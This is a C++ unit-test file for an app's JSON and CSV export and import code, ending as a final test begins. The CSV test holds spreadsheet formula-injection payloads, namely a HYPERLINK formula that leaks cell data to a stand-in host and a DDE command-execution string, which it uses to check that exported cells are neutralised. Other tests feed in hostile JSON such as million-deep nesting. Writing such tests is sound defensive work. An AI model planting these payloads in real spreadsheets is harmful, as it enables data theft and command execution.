/*
 * Tests moving data out and back in. DataTransfer exports every table to one JSON file or to a
 * folder of CSV files, and imports JSON into a database that may already hold rows; JsonWriter and
 * JsonReader are the streaming layer under the JSON file. Each fixture opens two databases in
 * sibling folders and fills every table of the source. Tables are compared through dump(), which
 * records each value with its storage type. Refused imports must leave the target's dump
 * unchanged. BackgroundTransfer runs one transfer at a time beside the event loop, and StoreWrites
 * holds back a write that meets a running import and retries it later.
 */
#include "Eventually.h"
#include "EveryTable.h"
#include "ManualClock.h"
#include "TestDatabase.h"
#include "panel/DataTransferActions.h"
#include "panel/StoreWrites.h"
#include "storage/BackgroundTransfer.h"
#include "storage/DataTransfer.h"
#include "storage/Database.h"
#include "storage/JsonStream.h"

#include <gtest/gtest.h>

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <SQLiteCpp/Statement.h>
#include <sqlite3.h>

#include <sys/stat.h>

#include <cmath>
#include <functional>
#include <limits>
#include <map>
#include <optional>

namespace DataTransfer = vantrel::DataTransfer;

namespace {

using Dump = std::map<std::string, std::vector<std::vector<std::string>>>;

// Every row of every table but SQLite's and the migrator's, each value with
// its storage type; reals bit for bit.
Dump dump(SQLite::Database& c)
{
    Dump out;
    SQLite::Statement tables(c, "SELECT name FROM sqlite_master WHERE type = 'table' AND name NOT LIKE 'sqlite_%' "
                                "AND name <> 'vantrel_migration'");
    while (tables.executeStep()) {
        const std::string table = tables.getColumn(0).getString();
        auto& rows = out[table];
        // Each table is read in rowid order, so two databases holding the same rows in the same
        // order dump equally.
        SQLite::Statement select(c, "SELECT * FROM \"" + table + "\" ORDER BY rowid");
        while (select.executeStep()) {
            std::vector<std::string> row;
            for (int i = 0; i < select.getColumnCount(); ++i) {
                const SQLite::Column v = select.getColumn(i);
                char real[64];
                switch (v.getType()) {
                // Each value is prefixed with its storage type, so integer 1, real 1.0 and text
                // "1" dump differently.
                case SQLITE_INTEGER: row.push_back("i:" + std::to_string(v.getInt64())); break;
                case SQLITE_FLOAT:
                    // %a prints the double in hexadecimal floating point, exact to the last bit,
                    // so nearly equal reals differ and -0.0 stays apart from 0.0.
                    std::snprintf(real, sizeof real, "r:%a", v.getDouble());
                    row.push_back(real);
                    break;
                // The length comes from getBytes(), so text and blobs holding zero bytes are kept
                // whole instead of stopping at the first NUL.
                case SQLITE_TEXT: row.push_back("t:" + std::string(v.getText(), std::size_t(v.getBytes()))); break;
                case SQLITE_BLOB:
                    row.push_back("b:" + std::string(static_cast<const char*>(v.getBlob()), std::size_t(v.getBytes())));
                    break;
                // NULL is the one storage type left.
                default: row.push_back("null");
                }
            }
            rows.push_back(std::move(row));
        }
    }
    return out;
}

// EXPECT is used because ASSERT cannot be used in a function that returns a value; on failure an
// empty array comes back and the test carries on.
QByteArray readAll(const QString& path)
{
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::ReadOnly)) << path.toStdString();
    return file.readAll();
}

// ASSERT_TRUE here leaves only this helper; the calling test keeps running with nothing written.
void write(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(bytes);
}

class DataTransferTest : public testing::Test {
protected:
    // Each database needs its own folder, so both are made first; only the source receives
    // fillEveryTable's rows, and the target starts without them.
    void SetUp() override
    {
        ASSERT_TRUE(QDir().mkpath(dir.filePath("a")) && QDir().mkpath(dir.filePath("b")));
        source = vantrel::test::openDatabase(dir.filePath("a"), clock);
        target = vantrel::test::openDatabase(dir.filePath("b"), clock);
        vantrel::test::fillEveryTable(source->queue());
    }
    // Every call writes to the same export.json, replacing the previous file, and returns the path
    // even when the export failed, after recording the failure.
    QString exported()
    {
        const QString path = dir.filePath("export.json");
        const auto result = DataTransfer::exportJson(*source, path, clock);
        EXPECT_TRUE(result.ok) << result.message.toStdString();
        return path;
    }
    // Runs a query expected to give one row and returns its first column as an integer.
    qint64 scalar(vantrel::Database& db, const char* sql)
    {
        SQLite::Statement q(db.queue(), sql);
        EXPECT_TRUE(q.executeStep()) << sql;
        return q.getColumn(0).getInt64();
    }

    QTemporaryDir dir;
    vantrel::test::ManualClock clock;
    std::unique_ptr<vantrel::Database> source, target;
};

TEST_F(DataTransferTest, RoundTripIntoAFreshDatabaseKeepsEveryRowOfEveryTable)
{
    const Dump original = dump(source->queue());
    // An empty table would compare equal without testing anything, so every table must hold rows
    // before the round trip.
    for (const auto& [table, rows] : original)
        EXPECT_FALSE(rows.empty()) << "fillEveryTable() writes nothing to " << table;

    const auto result = DataTransfer::importJson(*target, exported());
    ASSERT_TRUE(result.ok) << result.message.toStdString();
    EXPECT_EQ(dump(target->queue()), original);
    // AUTOINCREMENT goes on after the imported ids.
    EXPECT_EQ(scalar(*target, "SELECT seq FROM sqlite_sequence WHERE name = 'project'"), 2);
}

TEST_F(DataTransferTest, ASecondImportOfTheSameFileChangesNothing)
{
    const QString path = exported();
    ASSERT_TRUE(DataTransfer::importJson(*target, path).ok);
    const Dump once = dump(target->queue());

    // The second run must find every row already present and say so, adding nothing.
    const auto again = DataTransfer::importJson(*target, path);
    EXPECT_TRUE(again.ok) << again.message.toStdString();
    EXPECT_TRUE(again.message.startsWith("Nothing new to import")) << again.message.toStdString();
    EXPECT_EQ(dump(target->queue()), once);
}

TEST_F(DataTransferTest, ImportIntoExistingDataSkipsWhatIsThereAndReferencesFollowNewIds)
{
    // Project 1 and habit 1 are taken by other records here; one water log
    // and one day's budget are already the same.
    target->queue().exec(R"SQL(
UPDATE scratchpad SET body = 'my own note' WHERE id = 1;
INSERT INTO project (id, name, color, createdAt) VALUES (1, 'Home', '#000000', '2024-12-01 09:00:00.000');
INSERT INTO timeEntry (projectId, startedAt, endedAt, seconds) VALUES (1, '2024-12-01 09:00:00.000', '2024-12-01 10:00:00.000', 3600);
INSERT INTO habit (id, name, icon, color, schedule, kind, createdAt) VALUES (1, 'Run', 'figure.run', '#ff0000', 'daily', 'check', '2024-12-01 08:00:00.000');
INSERT INTO hydrationLog (amountML, loggedAt) VALUES (250, '2025-03-07 08:00:00.000');
INSERT INTO calorieBudget (day, budget) VALUES ('2025-03-07', 2000);
)SQL");

    const auto result = DataTransfer::importJson(*target, exported());
    ASSERT_TRUE(result.ok) << result.message.toStdString();

    // Finds the project of the 2025 entry with the given note; the LIKE on startedAt leaves out
    // the 2024 entry inserted here.
    auto projectOf = [&](const char* note) {
        SQLite::Statement q(target->queue(), "SELECT p.name FROM timeEntry e JOIN project p ON p.id = e.projectId "
                                             "WHERE e.note = ? AND e.startedAt LIKE '2025-%'");
        q.bind(1, note);
        EXPECT_TRUE(q.executeStep()) << note;
        return q.getColumn(0).getString();
    };
    // Work arrives under a new id because id 1 is Home here, and the imported entry must follow
    // Work instead of landing on Home.
    EXPECT_EQ(projectOf("planning"), "Work");
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM timeEntry e JOIN project p ON p.id = e.projectId WHERE p.name = 'Work'"), 2);
    // Home keeps only its own entry, so no imported entry was attached to it by its old id.
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM timeEntry e JOIN project p ON p.id = e.projectId WHERE p.name = 'Home'"), 1);
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM habitLog l JOIN habit h ON h.id = l.habitId WHERE h.name = 'Read'"), 2);
    // Run happened to hold id 1 here; none of Read's logs may end up under it.
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM habitLog l JOIN habit h ON h.id = l.habitId WHERE h.name = 'Run'"), 0);

    // The 250 ml log at 08:00 already existed exactly, so it is not doubled; the file's other log
    // is added, making two in all.
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM hydrationLog WHERE amountML = 250"), 1);
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM hydrationLog"), 2);
    // The budget already set for that day is kept; the other day is added.
    EXPECT_EQ(scalar(*target, "SELECT budget FROM calorieBudget WHERE day = '2025-03-07'"), 2000);
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM calorieBudget"), 2);
    // The note is one record, and the one here is kept.
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM scratchpad"), 1);
    // The comparison yields 1 when true, which scalar() reads as an integer.
    EXPECT_EQ(scalar(*target, "SELECT body = 'my own note' FROM scratchpad"), 1);
}

TEST_F(DataTransferTest, ValuesKeepTheirStorageTypes)
{
    // A table without a declared type stores anything as given.
    for (auto* db : {source.get(), target.get()})
        db->queue().exec("CREATE TABLE sample (id INTEGER PRIMARY KEY AUTOINCREMENT, value)");
    // The values cover a blob, both infinities, a large integer, text that looks numeric, NULL and
    // an inexact real; each must come back with its own storage type.
    source->queue().exec("INSERT INTO sample (value) VALUES (x'00ff10'), (9e999), (-9e999), (-0.1), "
                         "(4611686018427387904), ('1.5'), (NULL), (0.30000000000000004), ('a\\u0000b')");
    ASSERT_TRUE(DataTransfer::importJson(*target, exported()).ok);
    EXPECT_EQ(dump(target->queue())["sample"], dump(source->queue())["sample"]);
}

TEST_F(DataTransferTest, RefusedFilesChangeNothingAndSayWhy)
{
    // good is the untouched export; each case below edits a copy of it.
    const QByteArray good = readAll(exported());
    // Something here already, so a half-done import would show.
    ASSERT_TRUE(DataTransfer::importJson(*target, exported()).ok);
    // Removing rows gives the next import work to do, so a case that got partway through would
    // change the dump.
    target->queue().exec("DELETE FROM meal; DELETE FROM timeEntry WHERE id = 3");
    const Dump before = dump(target->queue());

    // Builds a change that swaps one substring. It first checks that the substring is there, so a
    // change in the export layout fails loudly instead of testing the unedited file.
    auto replace = [&](const char* from, const char* to) {
        return [=](QByteArray text) {
            EXPECT_TRUE(text.contains(from)) << from;
            return text.replace(from, to);
        };
    };
    const struct {
        const char* name;
        std::function<QByteArray(QByteArray)> change;
        const char* message;
    } cases[] = {
        {"newer format", replace("\"format\":1", "\"format\":2"),
         "This file was written by a newer Vantrel (format 2); update Vantrel to import it."},
        {"unknown migration", replace("\"v001_scratchpad\"", "\"v001_scratchpad\",\"v999_later\""),
         "This file was written by a newer Vantrel (it has v999_later); update Vantrel to import it."},
        {"truncated", [](QByteArray text) { return text.left(text.size() * 3 / 4); }, "the file ends early"},
        {"last brace missing", [](QByteArray text) { return text.trimmed().chopped(1); }, "the file ends early"},
        {"text in a number column", replace(",250,\"2025", ",\"lots\",\"2025"), "has text in “amountML”"},
        {"unknown table", replace("\"meal\":", "\"snack\":"), "a table “snack” that this Vantrel does not know"},
        {"unknown column", replace("\"kcal\"", "\"protein\""), "a column “protein” that this Vantrel does not know"},
        {"row too short", replace(",\"planning\"]", "]"), "has too few values"},
        {"missing parent", replace("[1,1,\"2025-03-07 09:00", "[3,99,\"2025-03-07 09:00"), "FOREIGN KEY constraint failed"},
        {"not an export", [](QByteArray) { return QByteArray("{\"tables\": {}}"); }, "This is not a Vantrel export file."},
        {"not JSON", [](QByteArray) { return QByteArray("id,name\n1,Work\n"); }, "is damaged"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const QString path = dir.filePath("changed.json");
        write(path, c.change(good));
        const auto result = DataTransfer::importJson(*target, path);
        EXPECT_FALSE(result.ok);
        EXPECT_TRUE(result.message.contains(QString::fromUtf8(c.message))) << result.message.toStdString();
        // Every message must fit on a single line.
        EXPECT_FALSE(result.message.contains('\n'));
        EXPECT_EQ(dump(target->queue()), before);
        // Staging tables matched by this name must be gone after a refused import.
        EXPECT_EQ(scalar(*target, "SELECT count(*) FROM sqlite_master WHERE name LIKE 'vantrel_import%'"), 0);
    }
}

TEST_F(DataTransferTest, HostileFilesAreRefusedWithoutCrashingOrWaiting)
{
    ASSERT_TRUE(DataTransfer::importJson(*target, exported()).ok);
    const Dump before = dump(target->queue());

    // A valid header followed by an extra key, so the reader gets past the header checks and into
    // the oversized value.
    const QByteArray head = R"({"format":1,"application":"Vantrel","x":)";
    // A million levels would exhaust the stack of a reader that recursed once per level; the
    // expected message names a limit of 64.
    const int levels = 1'000'000;
    // The reader's default text bound is used, so the case is one byte over it whatever that bound
    // is.
    const qsizetype longest = vantrel::JsonReader::Limits{}.stringBytes;
    const struct {
        const char* name;
        std::function<void(const QString& path)> make;
        const char* message;
    } cases[] = {
        {"nested a million deep",
         [&](const QString& path) { write(path, head + QByteArray(levels, '[') + QByteArray(levels, ']') + "}"); },
         "values nested deeper than 64 levels"},
        {"a text past the bound",
         [&](const QString& path) { write(path, head + '"' + QByteArray(longest + 1, 'a') + "\"}"); },
         "a text longer than"},
        {"a number a megabyte long", [&](const QString& path) { write(path, head + QByteArray(1 << 20, '7') + "}"); },
         "a number longer than 64 characters"},
        {"larger than any export",
         [](const QString& path) {
             QFile file(path);
             // Resizing makes a file just over the size limit without writing its bytes, so the
             // size must be checked before any reading.
             ASSERT_TRUE(file.open(QIODevice::WriteOnly) && file.resize(DataTransfer::maxImportBytes + 1));
         },
         "larger than any Vantrel export can be"},
        {"a FIFO no one writes to",
         [](const QString& path) { ASSERT_EQ(::mkfifo(QFile::encodeName(path).constData(), 0600), 0); },
         "it is not a regular file"},
        {"a folder", [](const QString& path) { ASSERT_TRUE(QDir().mkpath(path)); }, "it is a folder"},
    };
    int made = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const QString path = dir.filePath(QStringLiteral("hostile-%1.json").arg(++made));
        // Opening a FIFO for reading waits for a writer, so the FIFO case would hang if the file
        // were opened before its type was checked.
        c.make(path);
        const auto result = DataTransfer::importJson(*target, path);
        EXPECT_FALSE(result.ok);
        EXPECT_TRUE(result.message.contains(QString::fromUtf8(c.message))) << result.message.toStdString();
        EXPECT_EQ(dump(target->queue()), before);
        // Each case has its own numbered name, so nothing one case leaves behind can affect the
        // next.
        QFile::remove(path);
    }
}

TEST_F(DataTransferTest, ALargeImportRunsBesideTheEventLoopAndAWriteMadeMeanwhileLandsAfterIt)
{
    // Enough water logs that the import is caught running.
    source->queue().exec("WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 200000) "
                         "INSERT INTO hydrationLog (amountML, loggedAt) SELECT 100 + i % 400, "
                         "strftime('%Y-%m-%d %H:%M:%f', '2020-01-01', '+' || i || ' minutes') FROM n");
    const QString path = exported();
    // Counted from the source after the bulk insert; it is the number of water rows the target
    // must hold once the import is in.
    const qint64 inFile = scalar(*source, "SELECT count(*) FROM hydrationLog");

    // start() returns while the work goes on, and the result comes through the callback.
    vantrel::BackgroundTransfer transfer(*target);
    std::optional<DataTransfer::Result> result;
    int reports = 0;
    // A glass logged as the panel logs it: kept while the import holds the
    // file, without waiting for it, and written by a later try.
    vantrel::test::ManualClock clock;
    vantrel::StoreWrites writes(*target, clock, "Hydration", {dir.filePath("aside")});
    // The kind's writer inserts a 250 ml glass with a later timestamp, so it can be picked out
    // after the import.
    writes.addKind("water", "save the water", [](SQLite::Database& c, const QJsonObject&) {
        c.exec("INSERT INTO hydrationLog (amountML, loggedAt) VALUES (250, '2026-01-01 12:00:00.000')");
    });
    std::optional<bool> writtenAtOnce;
    QString problem;
    QObject::connect(&transfer, &vantrel::BackgroundTransfer::progressChanged, [&] {
        // Reports reach the main thread while the file is read.
        if (++reports == 3) {
            // record() returns whether the write happened at once; false, with a problem text,
            // means it was kept for a later try.
            writtenAtOnce = writes.record("water", {});
            problem = writes.problem();
        }
    });
    transfer.start(vantrel::BackgroundTransfer::Kind::ImportJson, path,
                   [&](const DataTransfer::Result& r) { result = r; });
    EXPECT_TRUE(transfer.running());
    // qWaitFor keeps the event loop running, which is what delivers the progress reports and the
    // result callback here.
    ASSERT_TRUE(QTest::qWaitFor([&] { return result.has_value(); }, 60'000));
    ASSERT_TRUE(result->ok) << result->message.toStdString();
    ASSERT_TRUE(writtenAtOnce) << "the import ended before the main thread heard of it three times";
    EXPECT_FALSE(*writtenAtOnce);
    EXPECT_TRUE(problem.contains("an import is still running")) << problem.toStdString();
    EXPECT_FALSE(transfer.running());
    // Right after the import only the file's rows are there, because the held glass has not been
    // written yet.
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM hydrationLog"), inFile);
    // Advancing by the first retry delay starts the retry, which now finds no import running.
    clock.advance(vantrel::StoreWrites::firstRetryDelay);
    EXPECT_FALSE(writes.hasPending());
    EXPECT_EQ(scalar(*target, "SELECT count(*) FROM hydrationLog"), inFile + 1);
    EXPECT_EQ(scalar(*target, "SELECT amountML FROM hydrationLog ORDER BY id DESC LIMIT 1"), 250)
        << "the glass lands after the import's rows";

    // One at a time: a second transfer while one runs is refused, not queued behind it.
    std::optional<DataTransfer::Result> first, second;
    transfer.start(vantrel::BackgroundTransfer::Kind::ExportJson, dir.filePath("again.json"),
                   [&](const DataTransfer::Result& r) { first = r; });
    transfer.start(vantrel::BackgroundTransfer::Kind::ExportJson, dir.filePath("meanwhile.json"),
                   [&](const DataTransfer::Result& r) { second = r; });
    // second is already set before any waiting, so the refusal comes back within start() itself.
    ASSERT_TRUE(second);
    EXPECT_FALSE(second->ok);
    EXPECT_TRUE(second->message.startsWith("Another export or import is still running")) << second->message.toStdString();
    ASSERT_TRUE(QTest::qWaitFor([&] { return first.has_value(); }, 60'000));
    EXPECT_TRUE(first->ok) << first->message.toStdString();
    // The refused export must not have created its file.
    EXPECT_FALSE(QFile::exists(dir.filePath("meanwhile.json")));
}

TEST_F(DataTransferTest, ARowNoToolWouldWriteRefusesTheFileNamingTheRow)
{
    const QByteArray good = readAll(exported());
    // The target is never filled in this test, so each refused file must leave its dump as it is.
    const Dump before = dump(target->queue());
    // Each case swaps one value in an otherwise valid export for one the application itself would
    // never write. The message names the row's number within its table and the rule it breaks.
    const struct {
        const char* name;
        const char* from;
        const char* to;
        const char* message;
    } cases[] = {
        {"water below zero", ",250,\"2025", ",-5000,\"2025",
         "row 1 of “hydrationLog” cannot be kept: the amount must be above zero, not -5000 ml."},
        {"water beyond a drink", ",500,\"2025", ",9.2e17,\"2025",
         "row 2 of “hydrationLog” cannot be kept: one drink is at most 5000 ml (5 L), not 920000000000000000 ml."},
        {"water past what an integer holds", ",250,\"2025", ",9.3e18,\"2025", "row 1 of “hydrationLog” cannot be kept"},
        {"infinite water", ",250,\"2025", ",1e999,\"2025",
         "row 1 of “hydrationLog” cannot be kept: “amountML” is inf, not a whole number."},
        {"a date that is none", "250,\"2025-03-07 08:00:00.000\"", "250,\"garbage\"",
         "row 1 of “hydrationLog” cannot be kept: “loggedAt” is not a date-time: “garbage”."},
        {"a number for a date", "250,\"2025-03-07 08:00:00.000\"", "250,1741334400",
         "row 1 of “hydrationLog” cannot be kept: “loggedAt” is a number, not a date-time."},
        {"a meal of minus a billion kcal", "\"Porridge\",350,", "\"Porridge\",-1000000000,",
         "row 1 of “meal” cannot be kept: a meal of -1000000000 kcal; a meal is 1 to 20000 kcal."},
        {"a weight of 4 tonnes", "[2,69.9,", "[2,4000,", "row 2 of “weightLog” cannot be kept: a weight of 4000 kg"},
        {"a second profile", "[1,\"female\"", "[2,\"female\"",
         "row 1 of “calorieProfile” cannot be kept: there is one profile, kept as row 1, not 2."},
        {"a second running entry", "\"2025-03-06 09:30:00.000\",1800", "null,1800",
         "row 3 of “timeEntry” cannot be kept: a second running entry; one entry runs at a time."},
        {"a second note", "[1,\"Call", "[2,\"Call",
         "row 1 of “scratchpad” cannot be kept: a second note (id 2); the scratchpad is one note."},
        {"minus an hour in an application", "10:31:00.000\",60]", "10:31:00.000\",-3600]",
         "row 2 of “appUsage” cannot be kept: -3600 seconds."},
        {"a focus of forty years", "09:25:00.000\",1500", "09:25:00.000\",1261440000",
         "row 1 of “timerSession” cannot be kept: 1261440000 seconds."},
        {"a habit source no tool has", "\"hydration\"", "\"waterMillilitres\"",
         "row 2 of “habit” cannot be kept: unknown habit source: waterMillilitres."},
        {"a habit day that is none", "\"2025-03-06\",1", "\"yesterday\",1",
         "row 1 of “habitLog” cannot be kept: the day “yesterday” is not a date."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Asserts that the export still holds the piece being replaced; otherwise the case would
        // import the good file and fail in a confusing way.
        ASSERT_TRUE(good.contains(c.from)) << c.from;
        const QString path = dir.filePath("changed.json");
        write(path, QByteArray(good).replace(c.from, c.to));
        const auto result = DataTransfer::importJson(*target, path);
        EXPECT_FALSE(result.ok);
        // One bad row refuses the whole file, so valid rows before it are not kept either.
        EXPECT_TRUE(result.message.startsWith("Nothing was imported: ")) << result.message.toStdString();
        EXPECT_TRUE(result.message.contains(QString::fromUtf8(c.message))) << result.message.toStdString();
        EXPECT_EQ(dump(target->queue()), before);
    }
    // The file as it was goes in whole.
    EXPECT_TRUE(DataTransfer::importJson(*target, exported()).ok);
}

TEST_F(DataTransferTest, ExportWritesNothingWhereItCannotWriteAndKeepsTheFilePrivate)
{
    // A missing folder is not created for an export, so the write fails and is reported.
    const auto refused = DataTransfer::exportJson(*source, dir.filePath("missing/folder/x.json"), clock);
    EXPECT_FALSE(refused.ok);
    EXPECT_TRUE(refused.message.startsWith("Could not write")) << refused.message.toStdString();

    const QString path = exported();
    // The export must be readable by neither group nor others.
    EXPECT_EQ(QFile(path).permissions() & (QFileDevice::ReadGroup | QFileDevice::ReadOther), 0);
    // Files named export.json.*, hidden ones included, would be leftovers beside the export; none
    // may remain.
    EXPECT_TRUE(QDir(dir.path()).entryList({"export.json.*"}, QDir::Files | QDir::Hidden).isEmpty());
}

TEST_F(DataTransferTest, CsvQuotesCommasQuotesAndLineBreaks)
{
    const auto result = DataTransfer::exportCsv(*source, dir.filePath("csv"));
    ASSERT_TRUE(result.ok) << result.message.toStdString();
    const QByteArray clips = readAll(dir.filePath("csv/clipboardItem.csv"));
    // The header lists the columns in table order, and rows end with CRLF.
    EXPECT_TRUE(clips.startsWith("id,kind,content,createdAt,contentHash,fullSize\r\n")) << clips.toStdString();
    // Content holding a comma, quotes and a newline is wrapped in quotes with each quote doubled,
    // and the newline inside stays raw; the last field is empty here.
    EXPECT_TRUE(clips.contains("\r\n1,text,\"a,\"\"b\"\"\nc\",2025-03-07 13:00:00.000,h1,\r\n")) << clips.toStdString();
    EXPECT_TRUE(clips.contains("Grüße 👋"));
    EXPECT_TRUE(readAll(dir.filePath("csv/meal.csv")).contains(",\"Soup, bread\",620,"));
    EXPECT_TRUE(readAll(dir.filePath("csv/weightLog.csv")).contains(",69.9,"));
    // One CSV file is expected for every table that dump() sees.
    for (const auto& [table, rows] : dump(source->queue()))
        EXPECT_TRUE(QFile::exists(dir.filePath("csv/" + QString::fromStdString(table) + ".csv"))) << table;
}

TEST_F(DataTransferTest, CsvCellsASpreadsheetWouldRunAsFormulasStartWithAnApostrophe)
{
    source->queue().exec(R"SQL(
DELETE FROM clipboardItem;
INSERT INTO clipboardItem (kind, content, createdAt) VALUES
  ('text', '=HYPERLINK("http://evil.example/?"&A1,"Click")', '2025-03-07 13:00:00.000'),
  ('text', '=cmd|'' /C calc''!A0', '2025-03-07 13:00:00.000'),
  ('text', '+1+2', '2025-03-07 13:00:00.000'),
  ('text', '-2+3', '2025-03-07 13:00:00.000'),
  ('text', '@SUM(1,2)', '2025-03-07 13:00:00.000'),
  ('text', char(9) || 'tab', '2025-03-07 13:00:00.000'),
  ('text', char(13) || 'cr', '2025-03-07 13:00:00.000'),
  ('text', 'a = b', '2025-03-07 13:00:00.000');
INSERT INTO weightLog (kg, loggedAt) VALUES (-3.5, '2025-03-08 07:00:00.000');
INSERT INTO calorieBudget (day, budget) VALUES ('2025-03-08', -1200);
)SQL");
    ASSERT_TRUE(DataTransfer::exportCsv(*source, dir.filePath("csv")).ok);
    const QList<QByteArray> clips = readAll(dir.filePath("csv/clipboardItem.csv")).split('\n');
    // The content: between the kind and the last three fields.
    auto content = [&](int row) { return QString::fromUtf8(clips.value(row)).section(',', 2, -4); };
    // A leading =, +, -, @, tab or CR gets an apostrophe in front, placed inside the quotes the
    // cell needs anyway.
    EXPECT_EQ(content(1), "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\"");
    EXPECT_EQ(content(2), "\"'=cmd|' /C calc'!A0\"");
    EXPECT_EQ(content(3), "\"'+1+2\"");
    EXPECT_EQ(content(4), "\"'-2+3\"");
    EXPECT_EQ(content(5), "\"'@SUM(1,2)\"");
    EXPECT_EQ(content(6), "\"'\ttab\"");
    EXPECT_EQ(content(7), "\"'\rcr\"");
    EXPECT_EQ(content(8), "a = b") << "only the first character counts";
    // Stored numbers stay numbers, negative ones too.
    EXPECT_TRUE(readAll(dir.filePath("csv/weightLog.csv")).contains(",-3.5,"));
    EXPECT_TRUE(readAll(dir.filePath("csv/calorieBudget.csv")).contains("2025-03-08,-1200\r\n"));
}

TEST_F(DataTransferTest, SettingsActionsAskFirstAndShowTheResultLine)
{
    QString chosen, asked;
    bool agree = false;
    QStringList imported;
    vantrel::BackgroundTransfer exports(*source), imports(*target);
    // The import runner records the path and hands it to a second BackgroundTransfer on the
    // target, so the test can see whether an import started at all. The three path pickers return
    // chosen, with empty meaning cancelled, and the last callback answers the question with agree.
    vantrel::DataTransferActions actions(
        exports,
        [&](const QString& path, vantrel::DataTransferActions::Done done) {
            imported << path;
            imports.start(vantrel::BackgroundTransfer::Kind::ImportJson, path, std::move(done));
        },
        {[&] { return chosen; }, [&] { return chosen; }, [&] { return chosen; },
         [&](const QString& question) {
             asked = question;
             return agree;
         }});

    actions.exportData(false); // cancelled in the dialog
    EXPECT_TRUE(actions.status().isEmpty());

    // Runs on its thread: the window shows it busy until the line comes.
    const auto finished = [&] { return !actions.status().endsWith(u'…'); };
    chosen = dir.filePath("data.json");
    actions.exportData(false);
    EXPECT_TRUE(actions.busy());
    EXPECT_EQ(actions.status(), "Exporting…");
    ASSERT_EVENTUALLY(finished());
    EXPECT_FALSE(actions.busy());
    EXPECT_FALSE(actions.failed());
    EXPECT_TRUE(actions.status().startsWith("Exported ")) << actions.status().toStdString();

    // Declining the question starts nothing; the question names the file by its name alone.
    actions.importData(); // declined
    EXPECT_EQ(asked, "Import “data.json” into your Vantrel data? Rows you already have are kept.");
    EXPECT_TRUE(imported.isEmpty());

    agree = true;
    actions.importData();
    EXPECT_EQ(actions.status(), "Importing…");
    ASSERT_EVENTUALLY(finished());
    EXPECT_EQ(imported, QStringList{chosen});
    EXPECT_TRUE(actions.status().startsWith("Imported ")) << actions.status().toStdString();

    chosen = dir.filePath("csv");
    actions.exportData(true);
    ASSERT_EVENTUALLY(finished());
    EXPECT_TRUE(QFile::exists(dir.filePath("csv/meal.csv")));

    // A lone brace is damaged JSON, and the failure reaches the status with failed() set.
    write(dir.filePath("bad.json"), "{");
    chosen = dir.filePath("bad.json");
    actions.importData();
    ASSERT_EVENTUALLY(finished());
    EXPECT_TRUE(actions.failed());
    EXPECT_TRUE(actions.status().contains("is damaged")) << actions.status().toStdString();
}

TEST(JsonStream, StringsAndNumbersReadBackAsWritten)
{
    const QByteArray texts[] = {"", "plain", "quote \" backslash \\ slash /", "\n\r\t\b\f\x01\x1f",
                                "Grüße 👋 中文", QByteArray(70'000, 'x') + "\"end"};
    // The reals include -0.0 and infinity, which plain JSON numbers do not express; the sign check
    // tells -0.0 from 0.0, which == cannot.
    const double reals[] = {0.1, -2.5e-300, 1e300, 3.0, -0.0, INFINITY};
    QBuffer buffer;
    buffer.open(QIODevice::ReadWrite);
    {
        vantrel::JsonWriter json(buffer);
        json.beginArray();
        for (const QByteArray& t : texts)
            json.string(t.constData(), std::size_t(t.size()));
        for (double r : reals)
            json.real(r);
        // The most negative 64-bit integer is the one value whose negation overflows, so it tests
        // the writer's digit conversion at its edge.
        json.integer(std::numeric_limits<qint64>::min());
        json.endArray();
        // flush() reports whether the buffered output reached the device; the writer's scope ends
        // before the buffer is read back.
        ASSERT_TRUE(json.flush());
    }
    buffer.seek(0);
    vantrel::JsonReader json(buffer);
    json.beginArray();
    for (const QByteArray& t : texts) {
        ASSERT_TRUE(json.nextItem());
        EXPECT_EQ(json.readString(), t);
    }
    for (double r : reals) {
        ASSERT_TRUE(json.nextItem());
        const auto n = json.readNumber();
        // Values written with real() read back as reals even when whole, like 3.0, so the number
        // type survives the round trip.
        EXPECT_FALSE(n.isInteger) << r;
        EXPECT_EQ(std::signbit(n.real), std::signbit(r));
        EXPECT_EQ(n.real, r);
    }
    ASSERT_TRUE(json.nextItem());
    EXPECT_EQ(json.readNumber().integer, std::numeric_limits<qint64>::min());
    // nextItem() returns false at the closing bracket; finish() then rejects anything that
    // follows, as the trailing "1" case below shows.
    EXPECT_FALSE(json.nextItem());
    json.finish();
}

TEST(JsonStream, ReadsOtherWritersEscapesAndRejectsBadText)
{
    auto read = [](const QByteArray& text) {
        QBuffer buffer;
        buffer.setData(text);
        buffer.open(QIODevice::ReadOnly);
        vantrel::JsonReader json(buffer);
        const QByteArray value = json.readString();
        json.finish();
        return value;
    };
    EXPECT_EQ(read(R"("caf\u00e9 \ud83d\ude00 \/")"), "café 😀 /");
    // A lone surrogate escape, an unknown escape, a raw newline inside a string, an unclosed
    // string and trailing content each throw JsonError.
    for (const QByteArray bad : {R"("\ud83d")", R"("\x")", "\"a\nb\"", "\"open", "\"a\" 1"}) {
        SCOPED_TRACE(bad.toStdString());
        EXPECT_THROW(read(bad), vantrel::JsonError);
    }
    auto number = [](const QByteArray& text) {
        QBuffer buffer;
        buffer.setData(text);
        buffer.open(QIODevice::ReadOnly);
        return vantrel::JsonReader(buffer).readNumber();
    };
    // Leading zeros, a bare dot or sign, a missing exponent, a doubled minus and an integer too
    // large for 64 bits are all refused.
    for (const QByteArray bad : {"01", "1.", "-", ".5", "1e", "--1", "99999999999999999999"}) {
        SCOPED_TRACE(bad.toStdString());
        EXPECT_THROW(number(bad), vantrel::JsonError);
    }
}

TEST(JsonStream, DepthTextAndNumbersStopAtTheirLimitsEvenWhenSkipped)
{
